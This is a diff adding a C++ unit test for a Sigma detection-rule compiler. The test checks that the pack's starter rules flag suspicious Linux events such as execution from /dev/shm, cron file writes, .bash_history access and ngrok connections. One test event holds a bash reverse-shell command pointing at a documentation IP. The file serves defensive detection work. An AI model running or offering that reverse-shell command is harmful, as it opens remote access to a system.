@@ -5,6 +5,9 @@
 #include <gtest/gtest.h>
 
 #include <cstring>
+#include <filesystem>
+#include <fstream>
+#include <iterator>
 #include <map>
 #include <set>
 #include <string>
@@ -511,6 +514,93 @@ TEST_F(SigmaCompilerTest, ChannelTwentyOneAddsEachRulesTag)
     memcpy(&tagData, reinterpret_cast<const uint8_t *>(static_cast<uintptr_t>(values)) + 4, 8);
     memcpy(&tag, reinterpret_cast<const uint8_t *>(static_cast<uintptr_t>(tagData)), 8);
     EXPECT_EQ(tag, 0x10A000000000ull | 60001);
+}
+
+struct StarterCase {
+    const char *Id;
+    uint32_t Channel;
+    Event Fields;
+    bool Expected;
+};
+
+// The pack's own rules (the test set beside them, t_*, is the
+// differential's): each compiles, and flags the event it is written for.
+TEST_F(SigmaCompilerTest, PackStarterRulesFlagTheirEvents)
+{
+    std::vector<qvsim::SigmaSource> sources;
+    for (const auto &entry : std::filesystem::directory_iterator(QV_SIGMA_RULES_SOURCE)) {
+        const std::string name = entry.path().filename().string();
+        if (name.rfind("t_", 0) == 0 || entry.path().extension() != ".yml") {
+            continue;
+        }
+        std::ifstream in(entry.path());
+        sources.push_back({name, std::string(std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>())});
+    }
+    qvsim::SigmaOutput output;
+    std::string error;
+    ASSERT_TRUE(qvsim::CompileSigma(sources, qvsim::SigmaOptions(), &output, &error)) << error;
+    EXPECT_EQ(output.Rules.size(), 8u);
+    for (const qvsim::SigmaRefusal &r : output.Refusals) {
+        ADD_FAILURE() << r.File << ": " << r.Reason << " " << r.Detail;
+    }
+    std::map<std::string, uint32_t> patternOf;
+    for (const qvsim::SigmaRule &rule : output.Rules) {
+        patternOf[rule.Id] = rule.Pattern;
+    }
+    const StarterCase cases[] = {
+        {"974d7e9f-5f7c-4fef-b128-f94a6ed068c2", 1725, {{"Image", u"/dev/shm/.x/run"}}, true},
+        {"974d7e9f-5f7c-4fef-b128-f94a6ed068c2", 1725, {{"Image", u"/usr/bin/shm"}}, false},
+        {"af2a5a01-818f-44d6-8344-337c2a16a0fd",
+         1725,
+         {{"Image", u"/usr/bin/bash"},
+          {"CommandLine", u"bash -i >& /dev/tcp/203.0.113.9/4444 0>&1"},
+          {"User", u"1000"}},
+         true},
+        {"af2a5a01-818f-44d6-8344-337c2a16a0fd",
+         1725,
+         {{"Image", u"/usr/bin/bash"}, {"CommandLine", u"bash -c 'echo > /dev/tcp/127.0.0.1/22'"}, {"User", u"0"}},
+         false},
+        {"419bd384-9fb6-4985-8beb-2ca33fe22512",
+         1725,
+         {{"Image", u"/usr/bin/true"}, {"CommandLine", u"true --mark sarnel-sigma"}, {"ParentImage", u"/usr/bin/bash"}},
+         true},
+        {"419bd384-9fb6-4985-8beb-2ca33fe22512", 1725, {{"Image", u"/tmp/sarnel-sigma/tool"}}, true},
+        {"419bd384-9fb6-4985-8beb-2ca33fe22512", 1725, {{"CommandLine", u"true --mark sarnel-sigma"}}, false},
+        {"240256c1-8289-4318-bf31-f4eca9f06ba8",
+         1726,
+         {{"TargetFilename", u"/etc/cron.d/job"}, {"Image", u"/bin/cp"}},
+         true},
+        {"240256c1-8289-4318-bf31-f4eca9f06ba8",
+         1726,
+         {{"TargetFilename", u"/etc/cron.d/job"}, {"Image", u"/usr/bin/dpkg"}},
+         false},
+        {"367e4d8f-377a-444d-a376-91aea4c00b31", 1727, {{"TargetFilename", u"/home/u/.bash_history"}}, true},
+        {"20660149-e5e9-4211-ae7e-a9bdb446772e",
+         1728,
+         {{"SourceFilename", u"/tmp/x"}, {"TargetFilename", u"/usr/bin/ls"}},
+         true},
+        {"20660149-e5e9-4211-ae7e-a9bdb446772e",
+         1728,
+         {{"SourceFilename", u"/home/x"}, {"TargetFilename", u"/usr/bin/ls"}},
+         false},
+        {"05c2da54-9e23-4112-a433-a9bd29b4fa73",
+         1729,
+         {{"DestinationIp", u"203.0.113.9"}, {"DestinationPort", u"4444"}, {"Initiated", u"true"}},
+         true},
+        {"05c2da54-9e23-4112-a433-a9bd29b4fa73",
+         1729,
+         {{"DestinationIp", u"10.1.1.1"}, {"DestinationPort", u"4444"}, {"Initiated", u"true"}},
+         false},
+        {"05c2da54-9e23-4112-a433-a9bd29b4fa73",
+         1729,
+         {{"DestinationIp", u"203.0.113.9"}, {"DestinationPort", u"4444"}, {"Initiated", u"false"}},
+         false},
+        {"ab23a283-74ee-42b3-9afb-3dd08d9c9a9c", 1730, {{"DestinationHostname", u"abc.ngrok-free.app"}}, true},
+    };
+    for (const StarterCase &c : cases) {
+        ASSERT_EQ(patternOf.count(c.Id), 1u) << c.Id;
+        EXPECT_EQ(Match(output, c.Channel, c.Fields).count(patternOf[c.Id]) != 0, c.Expected) << c.Id;
+    }
 }
 
 } // namespace
